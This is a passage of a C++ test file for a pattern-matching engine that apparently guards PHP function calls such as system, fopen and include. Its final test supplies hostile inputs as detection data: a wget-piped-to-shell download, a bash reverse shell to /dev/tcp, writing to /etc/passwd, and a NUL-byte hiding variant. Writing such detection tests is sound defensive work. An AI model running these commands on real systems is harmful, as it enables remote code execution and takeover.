// confirmed entry's bit already set runs none again, and the next scan
// asks afresh. With more entries than the scan keeps track of one by one,
// every answer is still forgotten after the scan.
TEST_F(PdTest, EachConfirmationRunsAtMostOncePerScan) {
    ASSERT_TRUE(load_bytes(build_reporting_every_match(R"(words 2
confirm_base 100
database hist
confirmed 70 a
pcre (?C1)a+b
confirmed 71 a
pcre (?C2)a+c
confirmed 70 b
pcre (?C3)a+b
group on 1 1
function system e 0x4
 history hist
 rule 1 0 0 on 71
 rule 2 0 0 on 70
)")));
    CalloutCounter callouts;
    EXPECT_EQ(check("system", "aaaaaaab").rule_id, 2);
    // 70 once (then its bit is set, also for the entry of "b"), 71 once.
    EXPECT_EQ(g_callouts, 2);
    EXPECT_EQ(check("system", "aaaaaaab").rule_id, 2);
    EXPECT_EQ(g_callouts, 4) << "the next scan confirms again";
    EXPECT_EQ(check("system", "aaaaaaac").rule_id, 1);

    // Bits from word 1 up: the check sets some of word 0 itself.
    std::string many = "words 16\nconfirm_base 2000\ndatabase hist\n";
    for (int i = 0; i < 600; ++i)
        many += "confirmed " + std::to_string(64 + i) + " q\npcre (?C" + std::to_string(i % 200) + ")q+x\n";
    many += "group on 1 1\nfunction system e 0x4\n history hist\n rule 9 0 0 on 663\n";
    ASSERT_TRUE(load_bytes(build_reporting_every_match(many)));
    g_callouts = 0;
    EXPECT_EQ(check("system", "qqqy").rule_id, 0);
    EXPECT_EQ(g_callouts, 600);
    EXPECT_EQ(check("system", "qqqx").rule_id, 9);
    EXPECT_EQ(g_callouts, 1200);
}

// The writer compiles single-match patterns: one report per pattern and
// scan, where every match was reported before, and the same verdicts.
TEST_F(PdTest, TheWriterCompilesSingleMatchPatterns) {
    const std::string text = R"(words 1
confirm_base 100
database hist
pattern 5 a
confirmed 7 a
pcre a+b
group on 1 1
function system e 0x4
 history hist
 rule 1 0 0 on 5 7
 rule 2 0 0 on 5
)";
    struct Seen {
        static int count(unsigned int, unsigned long long, unsigned long long, unsigned int, void* n) {
            ++*static_cast<int*>(n);
            return 0;
        }
    };
    for (const bool single : {true, false}) {
        SCOPED_TRACE(single);
        ASSERT_TRUE(load_bytes(single ? build_or_fail(text) : build_reporting_every_match(text)));
        const uint64_t list = orvo_load_u64(orvo::g_rules->pd.base + offsetof(pd_header, database_list));
        const uint64_t database = orvo_load_u64(orvo::g_rules->pd.base + list);
        int reports = 0;
        const std::string subject = "aaaab";
        ASSERT_EQ(hs_scan(reinterpret_cast<const hs_database_t*>(orvo::g_rules->pd.base + database), subject.data(),
                          static_cast<unsigned int>(subject.size()), 0, static_cast<hs_scratch_t*>(orvo::g_rules->pd.scratch),
                          Seen::count, &reports),
                  HS_SUCCESS);
        EXPECT_EQ(reports, single ? 2 : 8);
        EXPECT_EQ(check("system", "aaaab").rule_id, 1);
        EXPECT_EQ(check("system", "aaaa").rule_id, 2);
    }
}

// An expression Hyperscan cannot compile as it stands (a back reference)
// goes in as its prefilter, and its confirmation decides.
TEST_F(PdTest, PrefilteredPatternsAreConfirmed) {
    const std::string text = R"(words 2
confirm_base 100
database hist
prefiltered 70 (a)\1b
pcre .*?(a)\1b
group on 1 1
function system e 0x4
 history hist
 rule 1 0 0 on 70
)";
    pd_writer::description d;
    std::string error, file;
    ASSERT_TRUE(pd_writer::parse(text, &d, &error)) << error;
    ASSERT_EQ(d.databases.size(), 1u);
    EXPECT_TRUE(d.databases[0].patterns[0].prefilter);
    EXPECT_TRUE(d.databases[0].patterns[0].confirmed);
    std::string plain = text;
    plain.replace(plain.find("prefiltered"), 11, "confirmed");
    EXPECT_FALSE(pd_writer::parse(plain, &d, &error) && pd_writer::build(d, &file, &error))
        << "Hyperscan takes the back reference as it stands";
    ASSERT_TRUE(load(text));
    EXPECT_EQ(check("system", "xaab").rule_id, 1);
    EXPECT_EQ(check("system", "xabab").rule_id, 0);
}

// Another producer may end the confirmation table with no empty entry,
// putting its next record straight after the last one: the file loads,
// the table's entries confirm, and ids beyond it never do.
TEST_F(PdTest, AConfirmationTableWithoutTerminatorLoads) {
    const std::string built = build_or_fail(R"(words 1
confirm_base 100
database hist
pattern 5 abc
confirmed 7 foo
pcre x+foo
confirmed 8 bar
pcre .*bar$
group on 1 1
function system e 0x4
 history hist
 rule 1 0 0 on 7
 rule 2 0 0 on 8
 rule 3 0 0 on 5
)");
    const auto at = [&](uint64_t offset) {
        uint64_t v;
        std::memcpy(&v, built.data() + offset, 8);
        return v;
    };
    const auto put = [](std::string* f, uint64_t offset, uint64_t v) { std::memcpy(f->data() + offset, &v, 8); };
    const uint64_t table = at(offsetof(pd_header, confirm_table));
    const uint64_t list = at(offsetof(pd_header, database_list));
    ASSERT_EQ(list, table + 3 * 8) << "the writer ends the table of two with one empty entry";

    // The database list moved over the table's terminator: its first entry
    // (a Hyperscan database, no confirmation entry) follows the table.
    std::string other = built;
    for (uint64_t e = 0;; ++e) {
        put(&other, table + 16 + e * 8, at(list + e * 8));
        if (at(list + e * 8) == 0) break;
    }
    put(&other, offsetof(pd_header, database_list), table + 16);
    // The table's second entry names the initial vector, no confirmation
    // entry: the table ends after its first, and id 101 is never confirmed.
    std::string one = built;
    put(&one, table + 8, at(offsetof(pd_header, initial_vector)));

    struct Case {
        const char* what;
        const std::string* bytes;
        int32_t foo, bar;  // the rule a subject matches
    } cases[] = {
        {"as written", &built, 1, 2},
        {"the database list right after the table", &other, 1, 2},
        {"a table that ends at an entry that is none", &one, 1, 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        ASSERT_TRUE(load_bytes(*c.bytes));
        EXPECT_EQ(check("system", "xxfoo").rule_id, c.foo);
        EXPECT_EQ(check("system", "a bar").rule_id, c.bar);
        EXPECT_EQ(check("system", "abc").rule_id, 3);
        EXPECT_EQ(check("system", "yfoo").rule_id, 0);
        orvo_free_global_copy();
    }
}

TEST_F(PdTest, BlockDecisionsAndUpperCasing) {
    // Patterns 41 to 46 each lead to one rule, so each case tests one decision. Function flags 0xC
    // are 0x4, the history scan, and 0x8, which is copied into the bits and lets rule 105 match
    // without any parameter database. 0x4000 comes from the initial vector.
    ASSERT_TRUE(load(R"(words 1
initial 0x4000
group on 1 1
database h
pattern 41 a1
pattern 42 a2
pattern 43 a3
pattern 44 a4
pattern 45 a5
pattern 46 a6
function system e 0xC
 history h
 rule 101 1 0 on 41 : block action
 rule 80000 0 0 on 42 : block id range
 rule 120000 0 0 on 43 : above the range
 rule 103 0 0 on 44 0x4000 : block kind 2
 rule 104 4 0 on 45 0x4000 : no_action keeps 0
 rule 105 1 0 on 46 0x8 : upper-cases
)"));
    // Action 1 blocks, and so does an id of 80000 even with action 0, while 120000 does not. A
    // rule with 0x4000 gives block kind 2, unless action 4 keeps it at 0. The letter is
    // upper-cased when the rule's bits meet 0x7DE8, which holds both 0x4000 and 0x8.
    struct Case {
        const char* subject;
        int32_t rule_id, block;
        char newest; // the history's newest letter after the check
    } cases[] = {
        {"a1", 101, 1, 'e'}, {"a2", 80000, 1, 'e'}, {"a3", 120000, 0, 'e'},
        {"a4", 103, 2, 'E'}, // 0x4000 is one of the upper-casing bits
        {"a5", 104, 0, 'E'}, {"a6", 105, 1, 'E'},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.subject);
        // The history is rebuilt for each case; otherwise an E left by an earlier case would hide
        // whether this one changed the letter.
        orvo_queue_buffer_init(0);
        orvo_queue_buffer_add('e');
        const orvo_check_result r = check("system", c.subject);
        EXPECT_EQ(r.rule_id, c.rule_id);
        EXPECT_EQ(r.block, c.block);
        EXPECT_EQ(orvo_queue_buffer_string()[0], c.newest);
    }
    // A rule of 0x7DE8 bits matches only with the function's flag copied.
    orvo_queue_buffer_init(0);
    orvo_queue_buffer_add('e');
    EXPECT_EQ(check("system", "none").matched, 0);
    EXPECT_EQ(orvo_queue_buffer_string()[0], 'e');
}

TEST_F(PdTest, ExclusionsClearTheirBitAndTheFallbackToThePerScriptRules) {
    // The initial vector sets bit 1, which is the fallback bit 0x2, and bit 9. The exclusion line
    // means that a set bit 5 clears bit 9, and the fallback bit with it. Rule 20 needs 9 and 6, so
    // it matches only as long as the exclusion did not apply.
    ASSERT_TRUE(load(R"(words 1
initial 1 9
database h
pattern 5 excluded
pattern 6 other
group on 1 1
function system e 0x4
 history h
 exclusion 9 5
 rule 20 0 0 on 9 6 : needs 9
)"));
    set_script("/srv/site/custom.php");
    // In "E other" the database rule answers before the per-script rules are asked. Only when no
    // database rule matches and 0x2 is still set does the subject reach them, as with "E" and "F".
    struct Case {
        const char* subject;
        int32_t rule_id;
    } cases[] = {
        {"other", 20},          // 9 set from the initial vector
        {"other excluded", 0},  // the exclusion cleared 9 and 0x2: no fallback
        {"E other", 20},
        {"E excluded", 0},      // the per-script rule would match, but 0x2 is clear
        {"E", 5001},            // no rule: the per-script rules of the script
        {"F", 5002},            // ... and of "*"
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.subject);
        EXPECT_EQ(check("system", c.subject).rule_id, c.rule_id);
    }
}

TEST_F(PdTest, WithoutTheFallbackBitThePerScriptRulesAreNotAsked) {
    ASSERT_TRUE(load("words 1\nfunction system e 0\n"));
    set_script("/srv/site/custom.php");
    // The same subject and script give rule 5001 in the test above. Here there is no initial
    // vector, so 0x2 is clear and the result stays empty.
    EXPECT_EQ(check("system", "E").matched, 0);
}

TEST_F(PdTest, ParametersScriptAndFixedTestsSetTheirBits) {
    // Each function carries one flag, and that flag selects one source: 0x8 all parameters, 0x10
    // the script, 0x20 and 0x40 the first and second parameter, 0x80 excluded arguments, 0x200 an
    // excluded script, 0x400 domains, 0x800 the fixed mail tests. Bits 0x100 and 0x200 start set
    // and are cleared by what is found, so their rules match on absence.
    ASSERT_TRUE(load(R"(words 1
initial 0x100 0x200 0x1000
database p
pattern 20 secret
database s
pattern 21 /admin/
database p0
pattern 22 ^first$
database p1
pattern 23 ^second$
database excl
pattern 1 skip-me
database dom
pattern 1 ^evil\.example$
exclude_database excl
domain_database dom
group on 1 1
function all_params a 0x8
 params p
 rule 1 0 0 on 20
function script_scan s 0x10
 script s
 rule 2 0 0 on 21
function first b 0x20
 param0 p0
 rule 3 0 0 on 22
function second c 0x40
 param1 p1
 rule 4 0 0 on 23
function excl_args d 0x80
 rule 5 0 0 on 0x80
 rule 6 0 0 on 0x100
function excl_script g 0x200
 rule 7 0 0 on 0x200
function domains h 0x400
 rule 8 0 0 on 0x400
function mail m 0x800
 rule 9 0 0 on 0x800
function fsockopen n 0x800
 rule 10 0 0 on 0x800
)"));
    struct Case {
        const char* what;
        const char* func;
        std::vector<std::string> params;
        const char* script;
        int32_t rule_id;
    } cases[] = {
        {"any parameter", "all_params", {"x", "a secret"}, "", 1},
        {"no parameter hits", "all_params", {"x", "y"}, "", 0},
        {"the script", "script_scan", {}, "/srv/admin/x.php", 2},
        {"no script", "script_scan", {}, "", 0},
        {"parameter 0", "first", {"first", "second"}, "", 3},
        {"parameter 0 only", "first", {"second", "first"}, "", 0},
        {"parameter 1", "second", {"first", "second"}, "", 4},
        {"parameter 1 missing", "second", {"second"}, "", 0},
        {"an excluded parameter sets 0x80", "excl_args", {"xx skip-me"}, "", 5},
        {"a parameter of 4 bytes is not looked at", "excl_args", {"skip"}, "", 6},
        {"no excluded parameter keeps 0x100", "excl_args", {"nothing here"}, "", 6},
        {"an excluded script clears 0x200", "excl_script", {}, "/srv/skip-me.php", 0},
        {"another script keeps it", "excl_script", {}, "/srv/site/a.php", 7},
        {"a black-listed domain", "domains", {"http://www.evil.example/x"}, "", 8},
        {"another domain", "domains", {"http://good.example/x"}, "", 0},
        {"mail", "mail", {}, "", 9},
        {"fsockopen to a web port", "fsockopen", {"host", "80"}, "", 0},
        {"fsockopen to the mail port", "fsockopen", {"host", "25"}, "", 10},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        set_params(c.params);
        set_script(c.script);
        const orvo_check_result r = check(c.func);
        EXPECT_EQ(r.rule_id, c.rule_id);
        EXPECT_EQ(r.matched, c.rule_id != 0 ? 1 : 0);
    }
}

TEST_F(PdTest, ReadOnlyFopenModesClearTheirBitOnlyForTheFopenRecord) {
    // Bit 0x1000 starts set, which stands for a file that may be written, and a read-only mode
    // clears it. Both functions have the flag, but only the record named on the last line gets the
    // mode test, so other_open keeps the bit even with "r".
    ASSERT_TRUE(load(R"(words 1
initial 0x1000
group on 1 1
function fopen f 0x1000
 rule 1 0 0 on 0x1000 : written to
function other_open o 0x1000
 rule 2 0 0 on 0x1000
fopen fopen
)"));
    // A plus sign makes a mode writable, so "rb+" keeps the bit although "rb" clears it. A call
    // without a mode parameter also keeps it.
    struct Case {
        const char* func;
        std::vector<std::string> params;
        int32_t rule_id;
    } cases[] = {
        {"fopen", {"/etc/passwd", "r"}, 0}, {"fopen", {"/etc/passwd", "rb"}, 0},
        {"fopen", {"/etc/passwd", "r+"}, 1}, {"fopen", {"/etc/passwd", "w"}, 1},
        {"fopen", {"/etc/passwd", "rb+"}, 1}, {"fopen", {"/etc/passwd"}, 1},
        {"other_open", {"/etc/passwd", "r"}, 2},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << c.func << " " << (c.params.size() > 1 ? c.params[1] : "-"));
        set_params(c.params);
        EXPECT_EQ(check(c.func).rule_id, c.rule_id);
    }
}

TEST_F(PdTest, InclusionAndExcludeListBits) {
    // A marked file sets both 0x2000 and 0x4000, a file of the exclude list only 0x4000. Rule 2
    // wants both and stands before rule 3, so the two reasons for require can be told apart by the
    // rule id.
    ASSERT_TRUE(load(R"(words 1
group on 1 1
function include i 0x2000
 rule 1 0 0 on 0x2000
function require r 0x4000
 rule 2 0 0 on 0x2000 0x4000
 rule 3 0 0 on 0x4000
)"));
    TempDir marks;
    const std::string marked = "/srv/site/shell.php";
    // A path is marked by an empty file whose name is the hex SHA-256 of the path. The buffer has
    // one more byte for the terminating zero.
    char name[ORVO_SHA256_HEX_LEN + 1];
    orvo_get_sha256(marked.c_str(), name);
    marks.write(name, "");
    orvo_set_malware_directory_config(marks.path().c_str());
    const std::string site = ChainWorld::get().site();
    struct Case {
        const char* what;
        const char* func;
        std::string script, param;
        int32_t rule_id;
    } cases[] = {
        {"a marked file", "include", "/srv/site/index.php", marked, 1},
        {"an unmarked file", "include", "/srv/site/index.php", "/srv/site/ok.php", 0},
        {"a marked file sets both bits", "require", "/srv/site/index.php", marked, 2},
        {"a file of the exclude list", "require", site + "/index.php", "excluded-by-list/a.txt", 3},
        {"neither", "require", site + "/index.php", "ok.txt", 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        set_script(c.script);
        set_params({c.param});
        EXPECT_EQ(check(c.func).rule_id, c.rule_id);
    }
}

// ---- Request start, walk, class strings -----------------------------------------

TEST_F(PdTest, RequestStartCheck) {
    orvo_check_result r;
    // The return value tells whether a database is there to answer, not whether a rule matched.
    // With nothing loaded it is 0 and the result, not initialised here, is not read.
    EXPECT_EQ(orvo_pd_database_check_rinit(&r, 0, 0, "", 0), 0) << "nothing loaded";

    ASSERT_TRUE(load("words 1\nfunction f - 0\n"));
    std::memset(&r, 0, sizeof r);
    EXPECT_EQ(orvo_pd_database_check_rinit(&r, 0, 0, "", 0), 1);
    const orvo_check_result zero{};
    // The database has no request-start function, so the call answers 1 and the result stays all
    // zero. The comparison covers the whole record, spare and padding included.
    EXPECT_EQ(std::memcmp(&r, &zero, sizeof r), 0);

    // The start function is unlisted and reached only through the request_start line. Its flag 0x8
    // is copied into the bits and satisfies the rule, and id 80001 lies in the range that blocks
    // although its action is 0.
    ASSERT_TRUE(load(R"(words 1
group on 1 1
function start - 0xC unlisted
 rule 80001 0 2 on 0x8 : at request start
request_start start
)"));
    orvo_queue_buffer_init(0);
    orvo_queue_buffer_add('e');
    std::memset(&r, 0, sizeof r);
    EXPECT_EQ(orvo_pd_database_check_rinit(&r, 0, 0, "", 0), 1);
    EXPECT_EQ(r.rule_id, 80001);
    EXPECT_EQ(r.block, 1);
    EXPECT_STREQ(r.description, "at request start");
    // In an ordinary check a matching rule with 0x8 turns the newest letter into upper case; here
    // no call is being judged, and the letter must stay as it was.
    EXPECT_EQ(orvo_queue_buffer_string()[0], 'e') << "no upper-casing at request start";
    std::memset(&r, 0, sizeof r);
    EXPECT_EQ(orvo_pd_database_check_rinit(&r, 3, 0, "", 0), 1);
    EXPECT_EQ(r.matched, 0) << "level 2 is below 3";
    // The chain's request-start check hands over to the database.
    orvo_check_chain_rinit(&r, 0, 0, 0, "/srv/site/x.php");
    EXPECT_EQ(r.rule_id, 80001);
}

// One call of the walk's callback, kept for comparison after the walk. The name is copied into a
// string, while the record is kept only as an address and is compared, not read.
struct Reported {
    std::string name;
    bool class_null;
    int32_t hooked, write_log;
    const void* record;
};
// The walk's callback has no user argument, so the reports are collected in a global that a test
// must clear before each walk.
std::vector<Reported> g_reported;
void record_walk(const char* name, const char* class_str, int32_t hooked, int32_t write_log, const void* rec) {
    g_reported.push_back({name, class_str == nullptr, hooked, write_log, rec});
}

TEST_F(PdTest, TheWalkReportsFopenFirstThenTheListAndOrvoFuncForeachForwards) {
    ASSERT_TRUE(load(R"(words 1
function system e 0x1
function fopen f 0
function hidden - 0x8000 unlisted
function eval - 0
fopen fopen
)"));
    // Round 0 walks the database directly, round 1 goes through the general function walk. Both
    // must give the same four reports: the fopen record, then the three listed functions, with
    // hidden left out.
    for (int round = 0; round < 2; ++round) {
        SCOPED_TRACE(round);
        g_reported.clear();
        if (round == 0)
            EXPECT_EQ(orvo_pd_database_func_foreach(record_walk), 1);
        else
            orvo_func_foreach(record_walk);
        ASSERT_EQ(g_reported.size(), 4u);
        const char* names[] = {"fopen", "system", "fopen", "eval"};
        // A function whose letter is "-" is reported as not hooked, here eval. write_log follows
        // flag 0x1, which only system has.
        const int32_t hooked[] = {1, 1, 1, 0};
        const int32_t write_log[] = {0, 1, 0, 0};
        for (size_t i = 0; i < 4; ++i) {
            EXPECT_EQ(g_reported[i].name, names[i]);
            EXPECT_TRUE(g_reported[i].class_null);
            EXPECT_EQ(g_reported[i].hooked, hooked[i]);
            EXPECT_EQ(g_reported[i].write_log, write_log[i]);
        }
        // The first and third report are the same record and not two functions of one name.
        EXPECT_EQ(g_reported[0].record, g_reported[2].record);
    }
    EXPECT_EQ(orvo_pd_database_is_db_func(nullptr), 0);
    EXPECT_EQ(orvo_pd_database_is_db_func(function("system")), 0);
}

TEST_F(PdTest, ClassStringsOfFunctionRecords) {
    ASSERT_TRUE(load(R"(words 1
function log_only w 0x1
function plain p 0
function args_and_log a 0x9
function args_only b 0x400
function db d 0x8000
)"));
    // The first character is the function's letter. The third is '0' plus the capture's parameter
    // flags: '@' is 64 and '0' is 48, which gives 16, and 'P' is 80, which gives 32. Flag 0x8000
    // marks a database function and adds no parameter flags.
    struct Case {
        const char* func;
        char expected[3];
        int db;
    } cases[] = {
        {"log_only", {'w', 'd', '@'}, 0}, {"plain", {'p', '0', '0'}, 0}, {"args_and_log", {'a', 'd', 'P'}, 0},
        {"args_only", {'b', 'd', '@'}, 0}, {"db", {'d', 'd', '0'}, 1},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.func);
        const void* rec = function(c.func);
        ASSERT_NE(rec, nullptr);
        // The class string is three characters without a terminating zero, so the comparison gives
        // the length, and a terminated copy is made for the function that reads it as a C string.
        char out[3] = {};
        orvo_pd_database_make_info(rec, out);
        EXPECT_EQ(std::string(out, 3), std::string(c.expected, 3));
        EXPECT_EQ(orvo_pd_database_is_db_func(rec), c.db);
        // What the capture reads from a class string.
        const char cls[4] = {out[0], out[1], out[2], '\0'};
        EXPECT_EQ(orvo_get_params_flags(cls), (out[2] - '0'));
    }
}

TEST_F(PdTest, ACheckIsTimedUnderTheLetterAndAForeignRecordIsNotFollowed) {
    static uint64_t now = 0;
    orvo::counter_set_clock([]() -> uint64_t { return now += 10; });
    orvo_counter_saver_set_active(1, 1);
    orvo_counter_saver_reset();
    ASSERT_TRUE(load("words 1\nfunction system e 0\n"));
    check("system");
    bool found = false;
    for (int32_t i = 0; i < orvo_counter_saver_get_items(); ++i) {
        const orvo_counter_slot* s = orvo_counter_saver_index(i);
        if (s != nullptr && s->key == 400 + 'e') found = s->total > 0;
    }
    EXPECT_TRUE(found);
    orvo_counter_saver_set_active(0, 0);
    orvo::counter_set_clock(nullptr);

    const pd_function outside{};
    orvo_check_result r;
    orvo_pd_database_check(&r, &outside, nullptr, 0, 0, 0, 0);
    EXPECT_EQ(r.matched, 0);
    orvo_pd_database_check(&r, nullptr, nullptr, 0, 0, 0, 0);
    EXPECT_EQ(r.matched, 0);
}

TEST_F(PdTest, TheExampleDescriptionLoadsAndJudgesRealisticCalls) {
    std::ifstream in(std::string(EXAMPLES_DIR) + "/pattern_db.txt");
    const std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    ASSERT_FALSE(text.empty());
    ASSERT_TRUE(load(text));
    EXPECT_EQ(orvo_get_current_db_sig(), 20261221);
    struct Case {
        const char* what;
        const char* func;
        std::vector<std::string> params;
        int32_t rule_id, block;
    } cases[] = {
        {"download piped to a shell", "system", {"wget http://x.example/a | sh"}, 1101, 1},
        {"reverse shell", "system", {"bash -i >& /dev/tcp/10.1.2.3/4444 0>&1"}, 1103, 0},
        {"its text without the exact form", "system", {"cat /dev/tcp/"}, 0, 0},
        {"an excluded argument", "system", {"/var/cache/site/run wget http://x.example/a"}, 0, 0},
        {"a plain command", "exec", {"ls -la"}, 0, 0},
        {"passwd opened for writing", "fopen", {"/etc/passwd", "w"}, 2101, 0},
        {"passwd read", "fopen", {"/etc/passwd", "rb"}, 0, 0},
        {"a black-listed download", "file_get_contents", {"https://transfer.sh/abc/x.sh"}, 4101, 0},
        {"another download", "file_get_contents", {"https://example.org/x"}, 0, 0},
        // A NUL byte hides nothing after it from the scans.
        {"a download after a NUL in a comment", "system", {std::string("# \0\nwget http://x.example/a | sh", 32)},
         1101, 1},
        {"a black-listed download after a NUL", "file_get_contents",
         {std::string("\0https://transfer.sh/abc/x.sh", 29)}, 4101, 0},
    };
    set_script("/srv/site/index.php");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        set_params(c.params);
        const orvo_check_result r = check(c.func, "e", 1);
        EXPECT_EQ(r.rule_id, c.rule_id);
        EXPECT_EQ(r.block, c.block);
    }
    // The history rule reads the call history as the capture writes it.
    set_script("/srv/site/uploads/x.php");
    set_params({"/srv/site/uploads/y.php"});
    EXPECT_EQ(check("include", "i|f|e|", 1).rule_id, 3102);
    EXPECT_EQ(check("include", "i|F|", 1).rule_id, 3102);
    EXPECT_EQ(check("include", "i|e|f|", 1).rule_id, 0);
    set_script("/srv/site/index.php");
    EXPECT_EQ(check("include", "i|f|", 1).rule_id, 0);
    orvo_check_result r{};
    set_script("/srv/site/uploads/x.php");
    EXPECT_EQ(orvo_pd_database_check_rinit(&r, 1, 0, "", 0), 1);
    EXPECT_EQ(r.rule_id, 6101);
}

}  // namespace
